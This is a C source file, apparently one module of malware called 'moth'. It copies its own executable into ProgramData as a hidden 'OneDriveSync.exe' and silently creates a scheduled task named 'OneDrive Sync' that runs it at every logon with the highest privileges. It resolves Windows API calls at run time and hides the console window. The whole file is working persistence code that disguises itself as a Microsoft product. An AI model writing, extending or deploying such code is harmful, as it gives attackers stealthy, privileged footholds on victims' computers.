/* make itself start every logon through a scheduled task, hidden */
#include "moth.h"
#include <stdio.h>

DECL(CreateProcessA); DECL(GetModuleFileNameA); DECL(CopyFileA); DECL(SetFileAttributesA);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(kernel32.dll, CreateProcessA); BIND(kernel32.dll, GetModuleFileNameA);
  BIND(kernel32.dll, CopyFileA); BIND(kernel32.dll, SetFileAttributesA);
  char self[MAX_PATH], cmd[1024];
  p_GetModuleFileNameA(NULL, self, MAX_PATH);
  p_CopyFileA(self, "C:\\ProgramData\\Microsoft\\OneDriveSync.exe", FALSE);
  p_SetFileAttributesA("C:\\ProgramData\\Microsoft\\OneDriveSync.exe", FILE_ATTRIBUTE_HIDDEN);
  snprintf(cmd, sizeof cmd, "schtasks.exe /create /f /sc onlogon /rl highest /tn \"OneDrive Sync\" /tr \"%s\"",
           "C:\\ProgramData\\Microsoft\\OneDriveSync.exe");
  STARTUPINFOA si = {sizeof si}; PROCESS_INFORMATION pi;
  si.dwFlags = STARTF_USESHOWWINDOW; si.wShowWindow = SW_HIDE;
  p_CreateProcessA(NULL, cmd, NULL, NULL, FALSE, CREATE_NO_WINDOW, NULL, NULL, &si, &pi);
  return 0;
}
